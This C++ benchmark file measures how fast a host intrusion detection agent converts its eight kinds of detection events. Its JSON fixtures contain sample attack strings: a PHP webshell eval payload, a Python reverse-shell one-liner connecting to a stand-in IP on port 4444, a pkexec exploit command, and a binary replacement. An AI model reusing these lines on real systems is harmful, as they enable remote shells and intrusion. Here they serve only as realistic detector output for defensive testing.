// Events per second through ConvertEventMessage for a mix of all eight event
// types, beside a bare jsoncpp parse and compact write of the same events
// (the floor that the JSON library sets).
//
//   convert_bench [benchmark options]      the in-process comparison
//   convert_bench --events N               writes N events of the mix, one a line
//   convert_bench --round-trip [FILE]      parse + compact write of every line of
//                                          FILE (or standard input), one output line
//                                          each: the bare floor as a command, for
//                                          bench/convert_vs_jq.sh
#include <benchmark/benchmark.h>
#include <json/json.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <memory>
#include <string>
#include <vector>

#include "common/basecomm/common/eventadapter/openning.h"
#include "host_control.h"

namespace {

// One event of each type, in the sizes the detectors send: a few dozen
// members, paths and command lines of tens to a hundred bytes.
const std::vector<std::string>& Mix()
{
    static const std::vector<std::string> events = {
        R"j({"eventType":"detect-user","eventTime":"2026-03-14 09:26:53.589","eventContent":{"type":"illegal","userName":"toor","uid":0,"gid":0,"shell":"/bin/bash","home":"/home/toor"}})j",
        R"j({"eventType":"rootkit","eventTime":"2026-03-14 09:26:53","eventContent":{"name":"Diamorphine","feature":[{"detectType":"hidden_module","found":"diamorphine","source":"/proc/modules"},{"detectType":"syscall_hook","found":"sys_kill","source":"/proc/kallsyms"}]}})j",
        R"j({"eventType":"webshell","eventTime":"2026-03-14 09:26:53","eventContent":{"path":"/var/www/html/wp-content/uploads/2026/03/shell.php","context":{"line":12,"match":"eval(base64_decode($_POST['c']));","rule":"php_eval_b64"}}})j",
        R"j({"eventType":"reverse-shell","eventTime":"2026-03-14 09:26:53","eventContent":{"path":"/usr/bin/bash","pid":48213,"cmdline":"bash -i","parentPath":"/usr/bin/python3.11","ppid":48201,"parentCmdline":"python3 -c import socket,subprocess,os;s=socket.socket();s.connect(('203.0.113.7',4444))","localIp":"10.20.30.40","localPort":51544,"remoteIp":"203.0.113.7","remotePort":4444}})j",
        R"j({"eventType":"abnormal-shell","eventTime":"2026-03-14 09:26:53","eventContent":{"path":"/usr/bin/ls","operationType":"modify","command":"cp /tmp/.x/ls /usr/bin/ls","attribute":{"mode":"0755","owner":"root","size":142144},"processPath":"/usr/bin/cp","relatedPath":"/tmp/.x/ls"}})j",
        R"j({"eventType":"file-monitor","eventTime":"2026-03-14 09:26:53","eventContent":{"path":"/etc/sudoers","operationType":"write","userName":"deploy","loginTime":"2026-03-14 08:02:11","loginIp":"198.51.100.23","command":"vi /etc/sudoers","processPath":"/usr/bin/vim.basic","relatedPath":""}})j",
        R"j({"eventType":"process-privilege-escalation","eventTime":"2026-03-14 09:26:53","eventContent":{"userName":"www-data","loginTime":"","loginIp":"","path":"/tmp/.cache/exploit","name":"exploit","pid":51234,"uid":33,"euid":0,"gid":33,"egid":0,"cmdline":"/tmp/.cache/exploit --target /usr/bin/pkexec","parentName":"sh","ppid":51200,"parentUid":33,"parentEuid":33,"parentGid":33,"parentEgid":33,"parentPath":"/usr/bin/dash","parentCmdline":"sh -c /tmp/.cache/exploit --target /usr/bin/pkexec"}})j",
        R"j({"eventType":"file-privilege-escalation","eventTime":"2026-03-14 09:26:53","eventContent":{"escalationMethod":"setuid","evidence":{"mode":"4755","owner":"root","changedBy":"chmod"},"path":["/usr/local/bin/helper","/opt/app/bin/backup"]}})j",
    };
    return events;
}

void Configure()
{
    host::SetLogThreshold(2);  // the info line of every envelope is not formatted
    host::SetAgentSetting("productname", "zedodozovud");
    host::SetAgentSetting("producttype", "hids");
    host::SetAgentSetting("nodemgrip", "10.20.30.1");
}

void BM_ConvertEventMessage(benchmark::State& state)
{
    Configure();
    const std::vector<std::string>& events = Mix();
    size_t bytes = 0;
    for (auto _ : state) {
        for (const std::string& event : events) {
            std::string converted;
            if (!ConvertEventMessage(event, converted)) {
                state.SkipWithError("an event of the mix was refused");
                return;
            }
            bytes += event.size();
            benchmark::DoNotOptimize(converted.data());
        }
    }
    state.SetItemsProcessed(static_cast<int64_t>(state.iterations() * events.size()));
    state.SetBytesProcessed(static_cast<int64_t>(bytes));
}
BENCHMARK(BM_ConvertEventMessage);

// The floor: parse each event and write it back compact, reader and writer
// made once.
class RoundTrip {
public:
    RoundTrip() : reader(Json::CharReaderBuilder().newCharReader())
    {
        builder["indentation"] = "";
    }
    bool Run(const std::string& text, std::string& out)
    {
        Json::Value root;
        std::string errors;
        if (!reader->parse(text.data(), text.data() + text.size(), &root, &errors)) {
            return false;
        }
        out = Json::writeString(builder, root);
        return true;
    }

private:
    std::unique_ptr<Json::CharReader> reader;
    Json::StreamWriterBuilder builder;
};

void BM_BareRoundTrip(benchmark::State& state)
{
    const std::vector<std::string>& events = Mix();
    RoundTrip roundTrip;
    size_t bytes = 0;
    for (auto _ : state) {
        for (const std::string& event : events) {
            std::string out;
            if (!roundTrip.Run(event, out)) {
                state.SkipWithError("an event of the mix did not parse");
                return;
            }
            bytes += event.size();
            benchmark::DoNotOptimize(out.data());
        }
    }
    state.SetItemsProcessed(static_cast<int64_t>(state.iterations() * events.size()));
    state.SetBytesProcessed(static_cast<int64_t>(bytes));
}
BENCHMARK(BM_BareRoundTrip);

int WriteEvents(const char* count)
{
    long n = strtol(count, nullptr, 10);
    const std::vector<std::string>& events = Mix();
    for (long i = 0; i < n; ++i) {
        const std::string& event = events[static_cast<size_t>(i) % events.size()];
        fwrite(event.data(), 1, event.size(), stdout);
        fputc('\n', stdout);
    }
    return 0;
}

// Same I/O as zedo convert: getline in, one line out per line in.
int RoundTripLines(const char* path)
{
    FILE* in = path != nullptr ? fopen(path, "re") : stdin;
    if (in == nullptr) {
        perror(path);
        return 2;
    }
    RoundTrip roundTrip;
    char* line = nullptr;
    size_t capacity = 0;
    ssize_t length;
    std::string text;
    std::string out;
    while ((length = getline(&line, &capacity, in)) >= 0) {
        size_t size = static_cast<size_t>(length);
        if (size > 0 && line[size - 1] == '\n') {
            --size;
        }
        text.assign(line, size);
        if (!roundTrip.Run(text, out)) {
            out.clear();
        }
        out.push_back('\n');
        fwrite(out.data(), 1, out.size(), stdout);
    }
    free(line);
    if (in != stdin) {
        fclose(in);
    }
    return 0;
}

}  // namespace

int main(int argc, char** argv)
{
    if (argc >= 3 && strcmp(argv[1], "--events") == 0) {
        return WriteEvents(argv[2]);
    }
    if (argc >= 2 && strcmp(argv[1], "--round-trip") == 0) {
        return RoundTripLines(argc >= 3 ? argv[2] : nullptr);
    }
    benchmark::Initialize(&argc, argv);
    if (benchmark::ReportUnrecognizedArguments(argc, argv)) {
        return 1;
    }
    benchmark::RunSpecifiedBenchmarks();
    benchmark::Shutdown();
    return 0;
}
